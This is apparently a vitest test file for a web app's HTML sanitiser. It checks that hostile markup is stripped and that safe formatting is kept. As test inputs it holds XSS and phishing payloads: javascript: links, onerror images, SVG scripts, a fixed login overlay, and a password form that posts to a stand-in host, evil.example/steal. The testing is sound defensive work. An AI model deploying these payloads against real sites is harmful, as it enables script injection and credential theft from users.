/*
 * Feeds HTML strings to the sanitiser and checks which elements, attributes, styles and text come
 * out. Most cases go through `dom`, which turns the string into nodes that selectors and the CSSOM
 * can query; `renameStyles` and `sanitizeHtml` are called directly for their text. The cases share
 * no nodes, so each builds its own. Links are judged against the test page's `location`, which
 * decides what counts as the app's origin.
 */
import { describe, expect, it } from 'vitest';
import { MAX_FONT_PX, renameStyles, sanitizedFragment, sanitizeHtml } from './sanitize';

/**
 * Appending the fragment moves its nodes into a box that is never attached to the document, so a
 * query sees only what the sanitiser let through.
 */
const dom = (html: string) => {
  const box = document.createElement('div');
  box.append(sanitizedFragment(html));
  return box;
};

describe('hostile HTML', () => {
  // A row holds a name, the markup and a selector that must match nothing afterwards. A selector
  // list gives null only when none of its parts matches, so the form row needs the form, its
  // fields and its `action` gone, while the button's text may stay.
  it.each([
    // After the text: a style element first in the markup is dropped by the parser whatever the sanitiser does.
    ['a style element', '<p>正文</p><style>.van-tabbar{display:none}</style>', 'style'],
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入登录密码</div>',
      '[style*="position"], [style*="z-index"], [style*="inset"]',
    ],
    [
      'a form to an outside host',
      '<form action="https://evil.example/steal" method="post"><input name="pwd" type="password"><button>登录</button></form>',
      'form, input, button, [action]',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">看</a>', '[href]'],
    ['an entity-hidden javascript: link', '<a href="jav&#x09;ascript:alert(1)">看</a>', '[href]'],
    ['an onerror image', '<img src="x" onerror="window.__hit=1">', '[onerror]'],
    ['a data: image', '<img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">', '[src]'],
    [
      'an SVG with a script',
      '<svg><script>window.__hit=1</script><circle r="9"/></svg>',
      'svg, script, circle',
    ],
    [
      'a nested template',
      '<template><template><img src=x onerror=alert(1)></template></template>',
      'template, img',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
    ['a script', '<script>window.__hit=2</script>', 'script'],
    ['a kit class that brings positioning', '<div class="van-overlay" id="app">x</div>', '[class], [id]'],
    ['a style sheet link', '<link rel="stylesheet" href="https://evil.example/x.css">', 'link'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', 'meta'],
    [
      'a background image in a style',
      '<p style="background:url(https://evil.example/t.png)">x</p>',
      '[style*="url"]',
    ],
    ['a huge size in a style', '<p style="width:5000px;height:5000px;font-size:900px">x</p>', '[style]'],
  ])('drops %s', (_, html, selector) => {
    const box = dom(html);
    expect(box.querySelector(selector)).toBeNull();
    // Catches leftovers the row's selector would miss, such as a dropped style sheet's rules left
    // behind as plain text or an outside address kept in another attribute.
    expect(box.innerHTML).not.toMatch(/javascript:|onerror|<script|\.van-tabbar|evil\.example/i);
    expect((window as { __hit?: number }).__hit).toBeUndefined();
  });

  it('leaves no style sheet text behind as text', () => {
    // DOMPurify by default keeps the text of an element it removes, so without `style` among the
    // forbidden contents this would read `x.x{color:red}`.
    expect(dom('<p>x</p><style>.x{color:red}</style>').textContent).toBe('x');
  });

  // The addresses are resolved against the current page before their origins are compared:
  // `?token=1` becomes this page with another query, and `//host/x` takes on its scheme. The last
  // two rows are built from `location`, so they hold whatever origin the tests run under.
  it.each([
    ['a relative path', '/pages/user/home/home'],
    ['a relative file', 'uploads/a.html'],
    ['a query of the page', '?token=1'],
    ['the app origin written out', `${location.origin}/uploads/a.html`],
    ['a scheme-relative app address', `//${location.host}/x`],
  ])('drops a link to the app origin: %s', (_, href) => {
    const a = dom(`<a href="${href}">看</a>`).querySelector('a')!;
    expect(a.hasAttribute('href')).toBe(false);
    // Only the address goes: the link element and its words stay readable.
    expect(a.textContent).toBe('看');
  });

  // Sizes fall for different reasons: `50000` has more than the four digits allowed, `250%` reads
  // as 250 and is above 100, and a height on anything but a picture goes whatever its value. The
  // last row's `auto` is a permitted height, but not on a `div`.
  it.each([
    ['<td height="99999">x</td>', 'td', 'height'],
    ['<img src="https://cdn.example.test/a.png" width="50000">', 'img', 'width'],
    ['<table width="250%"><tr><td>x</td></tr></table>', 'table', 'width'],
    ['<td height="1e9">x</td>', 'td', 'height'],
    // A height stretches a cell or a link without a picture to scale it by.
    ['<td height="2000">x</td>', 'td', 'height'],
    ['<a href="https://evil.example/" width="99" height="2000">x</a>', 'a', 'height'],
    ['<div style="height:auto">x</div>', 'div', 'style'],
  ])('drops the unbounded size of %s', (html, tag, attr) => {
    // The HTML parser discards a `td` that stands outside a table, so a bare cell would leave no
    // element to query.
    const box = dom(html.startsWith('<td') ? `<table><tr>${html}</tr></table>` : html);
    expect(box.querySelector(tag)!.hasAttribute(attr)).toBe(false);
  });
});

describe('the formatting it keeps', () => {
  it('keeps sizes within a page, and heights on pictures only', () => {
    const box = dom(
      '<table width="100%"><tr><td height="40" width="120px">x</td></tr></table>' +
        '<img src="/upload/a.jpg" width="300" height="200" style="height:auto">',
    );
    expect(box.querySelector('table')!.getAttribute('width')).toBe('100%');
    // 40 is well within the size limit; it is the tag, not the number, that loses the height.
    expect(box.querySelector('td')!.hasAttribute('height')).toBe(false);
    expect(box.querySelector('td')!.getAttribute('width')).toBe('120px');
    expect(box.querySelector('img')!.getAttribute('height')).toBe('200');
    expect(box.querySelector('img')!.style.height).toBe('auto');
  });

  // The third column is what the CSSOM gives back, empty when the declaration was dropped. A
  // number without a unit counts as em, so a line height of 400 fails against 3 while 1.8 passes.
  // Only letter spacing may be negative: `-0.05em` is within 0.5, `-50em` is not, and a negative
  // indent is refused before its size is looked at.
  it.each([
    ['line-height', '99999px', ''],
    ['line-height', '400', ''],
    ['line-height', '1.8', '1.8'],
    ['line-height', '24px', '24px'],
    ['line-height', '150%', '150%'],
    ['text-indent', '5000px', ''],
    ['text-indent', '-9999px', ''],
    ['text-indent', '2em', '2em'],
    ['letter-spacing', '300px', ''],
    ['letter-spacing', '-50em', ''],
    ['letter-spacing', '1px', '1px'],
    ['letter-spacing', '-0.05em', '-0.05em'],
  ])('bounds the spacing of text: %s %s keeps %j', (name, value, kept) => {
    const p = dom(`<p style="${name}:${value}">x</p>`).querySelector('p')!;
    expect(p.style.getPropertyValue(name)).toBe(kept);
  });

  // A relative size is capped where it is drawn (the browser tests measure it); jsdom reads no min().
  it.each([
    ['99px', `${MAX_FONT_PX}px`],
    ['72pt', `${MAX_FONT_PX}px`],
    ['30pt', '30pt'],
    ['16px', '16px'],
    ['xx-large', 'xx-large'],
    ['smaller', 'smaller'],
  ])('draws the font size %s as %s at most', (value, kept) => {
    // A point is 4/3 of a pixel: 72pt is 96px and is cut to the 40px limit, while 30pt is exactly
    // 40px and keeps its own unit. The two keywords pass through unchanged.
    expect(dom(`<p style="font-size:${value}">x</p>`).querySelector('p')!.style.fontSize).toBe(kept);
  });

  it('keeps text tags, images (relative ones too), outside links and sizes of images', () => {
    const box = dom(
      '<h3>标题</h3><p><b>实木</b><em>桌面</em><u>下</u></p><ul><li>一</li></ul>' +
        '<img src="/upload/a.jpg" width="300" alt="图"><img src="https://cdn.example.com/b.png">' +
        '<a href="https://shop.example.com/x">链接</a>',
    );
    expect(box.querySelector('h3')!.textContent).toBe('标题');
    expect(box.querySelectorAll('b, em, u, li')).toHaveLength(4);
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([
      '/upload/a.jpg',
      'https://cdn.example.com/b.png',
    ]);
    expect(box.querySelector('img')!.getAttribute('width')).toBe('300');
    const a = box.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://shop.example.com/x');
    // The input carries neither `target` nor `rel`; the sanitiser adds both to a link that still
    // has its `href` after the origin check.
    expect(a.getAttribute('target')).toBe('_blank');
    expect(a.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('keeps the text properties of an inline style and drops the rest', () => {
    const p = dom(
      '<p style="text-align:center;color:#e4393c;font-size:16px;font-weight:bold;position:absolute;top:0;z-index:9;display:none">x</p>',
    ).querySelector('p')!;
    expect(p.style.textAlign).toBe('center');
    expect(p.style.fontSize).toBe('16px');
    expect(p.style.fontWeight).toBe('bold');
    // Checked only for presence, because the CSSOM may write the hex colour back in another
    // notation such as `rgb()`.
    expect(p.style.color).not.toBe('');
    for (const gone of ['position', 'top', 'z-index', 'display'])
      expect(p.style.getPropertyValue(gone)).toBe('');
  });

  // Both values are falsy and take the early return with an empty fragment, whose box serialises
  // to an empty string.
  it('gives an empty text for no HTML', () => {
    expect(sanitizeHtml(undefined)).toBe('');
    expect(sanitizeHtml('')).toBe('');
  });
});

describe('styles carried past the page policy', () => {
  // The policy refuses style attributes in any markup the page parses: they travel under another name.
  it.each([
    ['<p style="color:red">x</p>', '<p data-jjf-style="color:red">x</p>'],
    ['<P STYLE=color:red>x</P>', '<P data-jjf-style=color:red>x</P>'],
    ["<img src='a.png' style = 'width:50%'/>", "<img src='a.png' data-jjf-style = 'width:50%'/>"],
    ['<p title="a>b style=c" style="color:red">', '<p title="a>b style=c" data-jjf-style="color:red">'],
    ['<p data-style="x" styles="y">', '<p data-style="x" styles="y">'],
    ['style="x" <!-- <p style="y"> --> a < b', 'style="x" <!-- <p style="y"> --> a < b'],
    ['<p style', '<p data-jjf-style'],
  ])('%s reads as %s', (html, renamed) => {
    // Only the attribute's name may change; letter case, spacing and quotes around it are copied
    // as they stand. The rows also hold the places where a simple search would go astray: a `>` or
    // `style=` inside a quoted title, a tag inside a comment, a `<` followed by a space, and a tag
    // cut off before its end.
    expect(renameStyles(html)).toBe(renamed);
  });

  it('sets the kept styles through the CSSOM and leaves no attribute of its own behind', () => {
    // Once `style` is renamed the tag has two attributes of the same name, and the parser keeps
    // the first, so the `z-index` brought under the internal name is never read. The `position` is
    // then removed by the list of permitted properties.
    const box = dom('<p style="text-align:center;position:fixed" data-jjf-style="z-index:9">x</p>');
    const p = box.querySelector('p')!;
    expect(p.style.textAlign).toBe('center');
    expect(p.style.position).toBe('');
    expect(p.hasAttribute('data-jjf-style')).toBe(false);
  });
});
